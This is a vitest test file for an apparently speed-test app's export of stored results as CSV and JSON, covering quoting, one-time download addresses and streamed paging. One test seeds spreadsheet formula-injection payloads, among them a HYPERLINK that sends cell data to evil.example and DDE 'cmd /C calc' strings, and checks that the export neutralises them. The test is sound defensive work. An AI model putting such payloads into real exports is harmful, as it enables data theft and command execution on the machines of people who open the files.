import { mkdirSync, mkdtempSync, rmSync } from 'node:fs';
import { get, type IncomingMessage } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import BetterSqlite from 'better-sqlite3';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { csvHeader, csvLines, EXPORT_KEYS } from '../src/common/result_export.ts';
import { utcTimestampToLocal } from '../src/common/result_record.ts';
import { DATABASE_VERSION, SQLHelper } from '../src/common/sql_helper.ts';
import { PlatformException } from '../src/platform/platform_exception.ts';
import type { JsonValue } from '../src/platform/protocol/bridge_protocol.ts';
import {
  EXPORT_CHANNEL,
  ExportMethods,
  type PrepareAnswer,
} from '../src/platform/protocol/export_protocol.ts';
import { ChannelBridge } from './bridge.ts';
import { startAppServer, type AppServer } from './http_server.ts';
import type { CallContext, HostPlugin } from './plugin.ts';
import { resultExports } from './result_export.ts';

/** A minimal RFC 4180 reader: quoted fields may hold commas, doubled quotes and line breaks. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!;
    if (quoted) {
      // A doubled quote is tested before a single one, otherwise the first of the pair would close
      // the field. In `"say ""hi"""` the last three quotes read as one literal quote and then the
      // closing one.
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      row.push(field);
      // Only CR LF ends a row here; a lone CR or LF outside quotes is kept as field text.
      field = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      row.push(field);
      rows.push(row);
      row = [];
      field = '';
      i++;
    } else field += c;
  }
  // Rows are pushed only at a line break, so leftover text means the last row was never
  // terminated.
  if (field !== '' || row.length > 0) throw new Error('the file does not end with a line break');
  return rows;
}

type Row = Record<string, string | number | null>;

/**
 * 100 values from 1,000,000 to 100,000,000, 891 characters in all. Every row stores the string
 * twice, so 50,000 rows hold about 89 MB in these two columns.
 */
const POINTS = Array.from({ length: 100 }, (_, k) => 1_000_000 * (k + 1)).join(',');

/**
 * Builds one row to insert. The id is left to the database, so the tests count on ids 1, 2, 3 in
 * insertion order, and `downloadSpeed` carries `i` to tell rows apart: `row(1)` gives 90000001.
 * The latency columns are absent and stay null unless `extra`, spread last, adds them.
 */
function row(i: number, extra: Row = {}): Row {
  return {
    ping: String(10 + (i % 30)),
    jitter: i % 7,
    packetLoss: 0,
    downloadSpeed: 90_000_000 + i,
    uploadSpeed: 30_000_000,
    // About 100 samples a phase, as a run of 15 s stores them.
    downloadSpeedPoints: POINTS,
    uploadSpeedPoints: POINTS,
    networkType: 'Wi-Fi',
    networkName: `home-${i}`,
    internalIp: '192.168.1.2',
    externalIp: '203.0.113.9',
    latitude: '',
    longitude: '',
    isp: '中国电信',
    node: '上海电信',
    note: '',
    createdAt: '2024-03-01 16:05:09',
    modifiedAt: '2024-03-01 16:05:09',
    ...extra,
  };
}

describe('export of stored results', () => {
  let dataDir: string;
  let exports: HostPlugin;
  let server: AppServer;
  // Running totals of rows read, not page sizes: two full pages give 500, 1000.
  let pagesRead: number[];

  async function seed(rows: readonly Row[]): Promise<void> {
    mkdirSync(join(dataDir, 'databases'), { recursive: true });
    const db = new BetterSqlite(join(dataDir, 'databases', 'zorvik.db'));
    try {
      if ((db.pragma('user_version', { simple: true }) as number) === 0) {
        await SQLHelper.createTables({ execute: async (sql) => void db.exec(sql) });
        db.pragma(`user_version = ${DATABASE_VERSION}`);
      }
      // One statement per set of columns: preparing one per row costs seconds for 50,000 rows.
      const statements = new Map<string, BetterSqlite.Statement>();
      db.transaction(() => {
        for (const r of rows) {
          const keys = Object.keys(r);
          const sql = `INSERT INTO records (${keys.join(', ')}) VALUES (${keys.map(() => '?').join(', ')})`;
          let statement = statements.get(sql);
          if (!statement) statements.set(sql, (statement = db.prepare(sql)));
          statement.run(...Object.values(r));
        }
      })();
    } finally {
      db.close();
    }
  }

  // Addresses are issued to client 1, the id later passed to `onClientGone`.
  const ctx: CallContext = { clientId: 1, signal: new AbortController().signal };
  // Takes any JSON value rather than an export format, so a test can also ask for an unsupported
  // one.
  const prepare = async (format: JsonValue): Promise<PrepareAnswer> =>
    (await exports.methods![EXPORT_CHANNEL]![ExportMethods.prepare]!(
      { format },
      ctx,
    )) as PrepareAnswer;

  function request(
    path: string,
    onResponse?: (res: IncomingMessage) => void,
  ): Promise<{ status: number; headers: IncomingMessage['headers']; body: string }> {
    return new Promise((resolve, reject) => {
      get(
        {
          host: '127.0.0.1',
          port: server.port,
          path,
          headers: { host: `127.0.0.1:${server.port}` },
        },
        (res) => {
          // Chunks are joined as bytes before decoding, since a Chinese character may be split
          // between two of them.
          const chunks: Buffer[] = [];
          res.on('data', (c: Buffer) => chunks.push(c));
          res.on('end', () =>
            resolve({
              status: res.statusCode!,
              headers: res.headers,
              body: Buffer.concat(chunks).toString('utf8'),
            }),
          );
          res.on('error', reject);
          // Called in the same turn as the listeners are attached, so a callback can pause the
          // response before data flows.
          onResponse?.(res);
        },
      ).on('error', reject);
    });
  }

  beforeEach(async () => {
    dataDir = mkdtempSync(join(tmpdir(), 'lumeno-export-'));
    pagesRead = [];
    exports = resultExports({
      dataDir,
      pageRows: 500,
      // Month 2 is March, in local time, hence 20240301-160509 in file names. Ticket expiry uses
      // the real clock, so this fixed date does not age the addresses.
      now: () => new Date(2024, 2, 1, 16, 5, 9),
      onPage: (n) => pagesRead.push(n),
    });
    const bridge = new ChannelBridge();
    bridge.register(exports);
    server = await startAppServer({
      port: 0,
      token: 'launch-token',
      staticDir: dataDir,
      configAsset: '',
      bridge,
    });
  });

  afterEach(async () => {
    await server.close();
    rmSync(dataDir, { recursive: true, force: true });
  });

  it('quotes every text field: commas, quotes, line breaks and Chinese come back unchanged', async () => {
    const awkward = [
      { networkName: 'a,b', isp: '"quoted"', node: 'line\nbreak' },
      { networkName: '中国移动, "5G"\r\n第二行', isp: '', node: '""' },
      { networkName: ',', isp: 'tab\there', node: '北京,联通' },
    ];
    await seed(awkward.map((a, i) => row(i + 1, a)));
    const { path, fileName } = await prepare('csv');
    expect(fileName).toBe('lumeno-results-20240301-160509.csv');
    const res = await request(path);
    expect(res.status).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toBe(`attachment; filename="${fileName}"`);
    expect(res.body.startsWith('\uFEFF')).toBe(true);
    // The byte order mark is cut off first, or it would become part of the first column name.
    const [header, ...lines] = parseCsv(res.body.slice(1));
    expect(header).toEqual([...EXPORT_KEYS]);
    expect(lines).toHaveLength(3);
    for (const [i, a] of awkward.entries()) {
      const got = Object.fromEntries(header!.map((k, j) => [k, lines[i]![j]]));
      expect(got).toMatchObject({
        id: String(i + 1),
        ...a,
        downloadSpeed: String(90_000_001 + i),
        createdAt: utcTimestampToLocal('2024-03-01 16:05:09'),
      });
      expect(got.idleLatency).toBe('');
    }
  });

  it('writes the texts the network sent so that a spreadsheet runs none of them as a formula', async () => {
    const hostile = {
      networkName: '=HYPERLINK("http://evil.example/?"&A1,"点击")',
      isp: "+cmd|' /C calc'!A0",
      node: "@SUM(1+1)*cmd|' /C calc'!A0",
      latitude: '-33.87',
      longitude: '\t=1+1',
      externalIp: '\r-1+1',
    };
    await seed([row(1, hostile)]);
    const { path } = await prepare('csv');
    const res = await request(path);
    const [header, line] = parseCsv(res.body.slice(1));
    const got = Object.fromEntries(header!.map((k, j) => [k, line![j]]));
    expect(got).toMatchObject({
      networkName: `'${hostile.networkName}`,
      isp: `'${hostile.isp}`,
      node: `'${hostile.node}`,
      latitude: '-33.87',
      longitude: `'${hostile.longitude}`,
      externalIp: `'${hostile.externalIp}`,
    });
    // The JSON export keeps every text as it was stored.
    const json = JSON.parse((await request((await prepare('json')).path)).body) as Row[];
    expect(json[0]).toMatchObject(hostile);
  });

  it.each([
    ['a comma', 'a,b', '"a,b"'],
    ['a quote', 'say "hi"', '"say ""hi"""'],
    ['a line break', 'x\ny', '"x\ny"'],
    ['Chinese', '中国电信', '"中国电信"'],
    ['nothing', '', '""'],
  ])('writes a text field holding %s in quotes', (_what, value, field) => {
    const line = csvLines([
      { id: '7', networkName: value, downloadSpeed: '1000', idleLatency: '2.5' },
    ]);
    const fields = parseCsv(line)[0]!;
    expect(fields[EXPORT_KEYS.indexOf('networkName')]).toBe(value);
    expect(line).toContain(',' + field + ',');
    // Numbers stay bare; a missing latency is an empty field.
    expect(line.startsWith('7,')).toBe(true);
    expect(fields[EXPORT_KEYS.indexOf('idleLatency')]).toBe('2.5');
    expect(fields[EXPORT_KEYS.indexOf('uploadLatencyP90')]).toBe('');
    expect(csvHeader().endsWith('"uploadLatencyP90","rpm","downloadBytes","uploadBytes"\r\n')).toBe(
      true,
    );
  });

  it('writes JSON with the record keys and the latency columns, null where a result has none', async () => {
    await seed([
      row(1),
      row(2, { idleLatency: 20.5, downloadLatencyMedian: 120, downloadLatencyP90: 180.5 }),
      row(3, { downloadSpeed: 0, uploadSpeed: 0 }),
    ]);
    const res = await request((await prepare('json')).path);
    expect(res.headers['content-type']).toBe('application/json; charset=utf-8');
    const list = JSON.parse(res.body) as Record<string, string | null>[];
    // The row without any rate is not a result the history lists, so it is not exported either.
    expect(list.map((r) => r.id)).toEqual(['1', '2']);
    expect(Object.keys(list[0]!)).toEqual([...EXPORT_KEYS]);
    expect(list[0]).toMatchObject({
      downloadSpeed: '90000001',
      isp: '中国电信',
      idleLatency: null,
      uploadLatencyP90: null,
    });
    expect(list[1]).toMatchObject({
      idleLatency: '20.5',
      downloadLatencyMedian: '120',
      downloadLatencyP90: '180.5',
      uploadLatencyMedian: null,
    });
  });

  // Nothing is seeded, so the database file does not exist at all; the export still yields a valid
  // empty list or a lone header.
  it('exports an empty list when nothing is stored yet', async () => {
    expect(JSON.parse((await request((await prepare('json')).path)).body)).toEqual([]);
    expect(parseCsv((await request((await prepare('csv')).path)).body.slice(1))).toEqual([
      [...EXPORT_KEYS],
    ]);
  });

  it('serves an address once, refuses unknown ones and formats it does not know', async () => {
    await seed([row(1)]);
    const { path } = await prepare('csv');
    expect((await request(path)).status).toBe(200);
    expect((await request(path)).status).toBe(404);
    expect((await request('/export/not-a-ticket/lumeno-results-20240301-160509.csv')).status).toBe(
      404,
    );
    const other = await prepare('json');
    // A wrong file name is refused without using up the ticket, so the 404 after `onClientGone`
    // below comes from the client's departure.
    expect((await request(other.path.replace(/[^/]+$/, 'other.json'))).status).toBe(404);
    await expect(prepare('xlsx')).rejects.toThrow(PlatformException);
    exports.onClientGone!(1);
    expect((await request(other.path)).status).toBe(404);
  });

  it(
    'streams 50,000 results page by page, reading no further ahead than a slow reader takes',
    // About 100 MB written, read and parsed: seconds here, minutes on a starved machine.
    { timeout: 300_000 },
    async () => {
      const total = 50_000;
      await seed(Array.from({ length: total }, (_, i) => row(i + 1)));
      let paused: IncomingMessage | undefined;
      const done = request((await prepare('csv')).path, (res) => {
        res.pause();
        paused = res;
      });
      // While nobody reads, the export stops once the socket's buffers are full.
      let before = -1;
      for (;;) {
        await new Promise((r) => setTimeout(r, 300));
        const now = pagesRead.at(-1) ?? 0;
        if (now === before && paused !== undefined) break;
        before = now;
      }
      console.info(`rows read while the reader paused: ${before} of ${total}`);
      expect(before).toBeGreaterThan(0);
      expect(before).toBeLessThan(total / 4);
      paused!.resume();
      const res = await done;
      expect(pagesRead.at(-1)).toBe(total);
      expect(pagesRead.length).toBe(total / 500);
      const lines = parseCsv(res.body.slice(1));
      expect(lines).toHaveLength(total + 1);
      expect(lines.at(-1)![0]).toBe(String(total));
    },
  );
});
